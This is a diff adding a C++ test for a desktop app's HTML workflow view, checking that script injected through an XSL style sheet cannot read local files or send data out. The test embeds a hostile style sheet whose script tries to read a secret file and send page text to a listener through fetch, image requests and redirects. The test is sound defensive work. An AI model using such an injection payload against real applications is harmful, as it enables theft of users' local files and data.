@@ -12,7 +12,11 @@
 
 #include "desktop/browser/WFHtmlViewComponent.h"
 #include "desktop/browser/WorkflowWebPage.h"
+#include "platform/debuglog/DebugLog.h"
+#include "platform/shell/Shell.h"
 #include "tests/desktop_web/WebViewSupport.h"
+#include "tests/support/FakeShell.h"
+#include "tests/support/LoopbackHttpServer.h"
 #include "tests/support/RecordingMessages.h"
 #include "tests/support/ServerFixture.h"
 
@@ -251,6 +255,82 @@ TEST_F(WFHtmlViewFrameTest, AViewThatGoesWhileItsPageWaitsForTheServerGoesOnlyAf
   EXPECT_TRUE(test::WaitUntil([&] { return asked; }, webtest::kLoadMs));
   EXPECT_TRUE(test::WaitUntil([&] { return view.isNull(); }, webtest::kLoadMs));
   dialogs->whileAsked = nullptr;
+}
+
+// A style sheet in the data-files folder that puts script into the page. %1 is the file the script
+// tries to read, %2 the listener's address.
+const char kHostileSheet[] =
+    R"XSL(<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
+<xsl:output method="html" encoding="UTF-8"/>
+<xsl:template match="/">
+<html><head><link rel="stylesheet" href="own.css"/></head>
+<body><p id="own">Egen stil</p><img id="logo" src="logo.png"/><a id="out" href="%2/link">ut</a>
+<script><![CDATA[
+  var secret = "%1", listener = "%2", done = {};
+  function settle(name, value) { done[name] = value; }
+  try {
+    var xhr = new XMLHttpRequest();
+    xhr.open("GET", secret, false);
+    xhr.send();
+    settle("xhr", xhr.responseText);
+  } catch (e) { settle("xhr", "refused"); }
+  fetch(secret).then(function (r) { return r.text(); })
+      .then(function (t) { settle("fetch", t); }, function () { settle("fetch", "refused"); });
+  fetch(listener + "/fetch?" + encodeURIComponent(document.body.innerText))
+      .then(function () { settle("send", "sent"); }, function () { settle("send", "refused"); });
+  var image = new Image();
+  image.onload = function () { settle("image", "sent"); };
+  image.onerror = function () { settle("image", "refused"); };
+  image.src = listener + "/image";
+  document.getElementById("out").click();
+  // Once the click's navigation is decided: a later one would cancel it.
+  setTimeout(function () { location.href = listener + "/href?" + encodeURIComponent(document.title); }, 1000);
+]]></script></body></html>
+</xsl:template>
+</xsl:stylesheet>
+)XSL";
+
+// Script that a style sheet (or any text of a project) could bring into the page reads no local
+// file, sends nothing and hands no address to the user's browser; the page's own style and
+// picture still load.
+TEST_F(WFHtmlViewFrameTest, ScriptBroughtInByAStyleSheetReadsNoFilesAndSendsNothing) {
+  test::LoopbackHttpServer listener([](const test::HttpRequest&) { return test::Ok("ok"); });
+  test::FakeShell shell;
+  shell.anyHandler = "browser.desktop";
+  const ScopedShell scopedShell(shell);
+  const QString secret = test::WriteFile(test::MakeTempFolder("private") + "/secret.txt", "hemligt");
+  const QString sheet = dataFiles + "/processsupport.xsl";
+  const QByteArray original = test::ReadFile(sheet);
+  struct Restore {
+    QString sheet;
+    QByteArray original;
+    ~Restore() { test::WriteFile(sheet, original); }
+  } restore{sheet, original};
+  test::WriteFile(sheet, QString::fromLatin1(kHostileSheet)
+                             .arg(QUrl::fromLocalFile(secret).toString(), listener.Url(QString()))
+                             .toUtf8());
+  test::WriteFile(dataFiles + "/own.css", "#own { color: rgb(1, 2, 3); }");
+  QImage logo(3, 2, QImage::Format_RGB32);
+  logo.fill(Qt::darkGreen);
+  ASSERT_TRUE(logo.save(dataFiles + "/logo.png"));
+
+  debuglog::ScopedCapture log;
+  Show();
+  ASSERT_TRUE(test::WaitUntil([&] { return Js("Object.keys(done).length") == "4"; }, webtest::kLoadMs))
+      << Js("JSON.stringify(done)").toStdString();
+  EXPECT_EQ(Js("done.xhr"), "refused");
+  EXPECT_EQ(Js("done.fetch"), "refused");
+  EXPECT_EQ(Js("getComputedStyle(document.getElementById('own')).color"), "rgb(1, 2, 3)");
+  EXPECT_EQ(Js("document.getElementById('logo').naturalWidth"), "3");
+  ASSERT_TRUE(
+      test::WaitUntil([&] { return log.Lines().filter("not opened without the user's click").size() == 2; },
+                      webtest::kLoadMs))
+      << log.Lines().join('\n').toStdString();
+  webtest::SavePicture(component.get(), "workflow-page-hostile-sheet");
+  EXPECT_TRUE(shell.opened.isEmpty()) << shell.opened.join('\n').toStdString();
+  EXPECT_TRUE(listener.requests.isEmpty()) << listener.requests.value(0).target.toStdString();
+  EXPECT_EQ(Js("done.send"), "refused");
+  EXPECT_EQ(Js("done.image"), "refused");
 }
 
 TEST_F(WFHtmlViewFrameTest, ARendererThatDiesLeavesAMessageAndAWayBack) {
